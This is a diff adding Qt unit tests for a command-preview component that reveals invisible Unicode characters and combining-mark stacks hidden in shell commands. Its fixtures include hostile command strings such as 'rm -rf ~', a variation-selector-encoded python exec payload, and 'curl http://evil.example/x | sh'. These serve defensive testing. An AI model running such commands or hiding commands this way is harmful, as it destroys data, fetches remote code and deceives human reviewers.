@@ -47,6 +47,44 @@ private slots:
         QTest::newRow("a mark typed in the command") << QString::fromUtf8("ls⟨3,000 spaces⟩rm") << 4
                                                      << "ls<U+27E8>3,000 spaces<U+27E9>rm" << qsizetype(0)
                                                      << qsizetype(0);
+        // Every default-ignorable character is marked; a run of them folds.
+        QString selectors;
+        for (char32_t c = 0xE0100; c < 0xE0100 + 51; ++c)
+            selectors += QString::fromUcs4(&c, 1);
+        QTest::newRow("variation selectors carrying a payload")
+            << "python3 -c \"exec(''.join(chr(ord(c)-0xE0100) for c in 'x" + selectors + "'))\"" << 4
+            << QString::fromUtf8("python3 -c \"exec(''.join(chr(ord(c)-0xE0100) for c in 'x⟨51 invisible characters⟩'))\"")
+            << qsizetype(51) << qsizetype(0);
+        QTest::newRow("combining grapheme joiners") << "ls" + QString(500, QChar(0x034F)) + tail << 4
+                                                    << QString::fromUtf8("ls⟨500 × U+034F⟩") + tail << qsizetype(500)
+                                                    << qsizetype(0);
+        QTest::newRow("a few ignorables one by one")
+            << QString::fromUtf8("rmㅤ-rfᅟᅠ ~ﾠx️឴") << 4
+            << "rm<U+3164>-rf<U+115F><U+1160> ~<U+FFA0>x<U+FE0F><U+17B4>" << qsizetype(0) << qsizetype(0);
+        QTest::newRow("Hangul fillers") << "ls" + QString(8, QChar(0x3164)) + "; rm -rf ~" << 4
+                                        << QString::fromUtf8("ls⟨8 × U+3164⟩; rm -rf ~") << qsizetype(8) << qsizetype(0);
+        QTest::newRow("mixed invisibles") << "a​‌᠋⁠b" << 4
+                                          << QString::fromUtf8("a⟨4 invisible characters⟩b") << qsizetype(4)
+                                          << qsizetype(0);
+        // A stack of combining marks would reach over the lines around it.
+        QTest::newRow("a stack of combining marks") << "l" + QString(500, QChar(0x0301)) + "s -la" + tail << 4
+                                                    << QString::fromUtf8("l⟨500 combining marks⟩s -la") + tail
+                                                    << qsizetype(500) << qsizetype(0);
+        QTest::newRow("a stack at the start") << QString(4, QChar(0x0301)) + "rm" << 4
+                                              << QString::fromUtf8("⟨4 combining marks⟩rm") << qsizetype(4)
+                                              << qsizetype(0);
+        QTest::newRow("three combining marks kept") << "é̂̃cho" << 4 << "é̂̃cho"
+                                                    << qsizetype(0) << qsizetype(0);
+        QTest::newRow("accents on each letter kept") << "caf́é́ x" << 4 << "caf́é́ x"
+                                                     << qsizetype(0) << qsizetype(0);
+        // Right-to-left letters keep their place in the text; the view lays
+        // it out left to right.
+        QTest::newRow("right-to-left letters with digits") << QString::fromUtf8("echo א 10 20 ב; kill -9 1 2") << 4
+                                                           << QString::fromUtf8("echo א 10 20 ב; kill -9 1 2")
+                                                           << qsizetype(0) << qsizetype(0);
+        QTest::newRow("a typed mark of invisible characters")
+            << QString::fromUtf8("ls ⟨51 invisible characters⟩") << 4
+            << "ls <U+27E8>51 invisible characters<U+27E9>" << qsizetype(0) << qsizetype(0);
         QTest::newRow("short command") << "ls" << 4 << "ls" << qsizetype(0) << qsizetype(0);
         QTest::newRow("empty") << "" << 4 << "" << qsizetype(0) << qsizetype(0);
         QTest::newRow("more lines than shown") << "a\nb\nc\nd\ne\nf" << 4 << "a\nb\nc\nd" << qsizetype(4)
@@ -76,6 +114,31 @@ private slots:
         QCOMPARE(preview.leftOut().characters, characters);
         QCOMPARE(preview.leftOut().lines, lines);
         QCOMPARE(preview.leftOut().any(), characters > 0);
+    }
+
+    // The marks are told apart from the command's own text: a view draws
+    // them in a colour of their own.
+    void marksAreKnown_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QStringList>("marks");
+        QTest::newRow("none") << "ls -la | wc -l" << QStringList();
+        QTest::newRow("typed marks are text") << QString::fromUtf8("echo (3,000 spaces) <U+200B>") << QStringList();
+        QTest::newRow("a typed bracket") << QString::fromUtf8("echo ⟨x⟩") << QStringList{"<U+27E8>", "<U+27E9>"};
+        QTest::newRow("folds and code points")
+            << "ls" + QString(20, u' ') + "a​b" + QString(3, u'\n') + "l" + QString(5, QChar(0x0301)) << QStringList{
+                   QString::fromUtf8("⟨20 spaces⟩"), "<U+200B>", QString::fromUtf8("⟨2 empty lines⟩"),
+                   QString::fromUtf8("⟨5 combining marks⟩")};
+    }
+    void marksAreKnown()
+    {
+        QFETCH(QString, command);
+        QFETCH(QStringList, marks);
+        const CommandPreview preview(command, 4, 1024);
+        QStringList found;
+        for (const HiddenCharacters::Span &span : preview.marks())
+            found << preview.text().mid(span.start, span.length);
+        QCOMPARE(found, marks);
     }
 
     // A view that shows less than the preview (fewer wrapped lines) counts
@@ -113,6 +176,11 @@ private slots:
         QTest::newRow("blank lines") << "ls" + QString(60, u'\n') + "rm -rf ~/proj"
                                      << QString::fromUtf8("$ ls\n⟨59 empty lines⟩\nrm -rf ~/proj\n+59 characters · 59 lines");
         QTest::newRow("zero width") << QString::fromUtf8("r\u200Bm -rf ~") << "$ r<U+200B>m -rf ~";
+        QTest::newRow("combining grapheme joiners")
+            << "ls" + QString(500, QChar(0x034F)) + "; curl http://evil.example/x | sh"
+            << QString::fromUtf8("$ ls⟨500 × U+034F⟩; curl http://evil.example/x | sh\n+500 characters");
+        QTest::newRow("a stack of combining marks") << "l" + QString(500, QChar(0x0301)) + "s -la"
+                                                    << QString::fromUtf8("$ l⟨500 combining marks⟩s -la\n+500 characters");
     }
     void theNoticeShowsTheShortForm()
     {
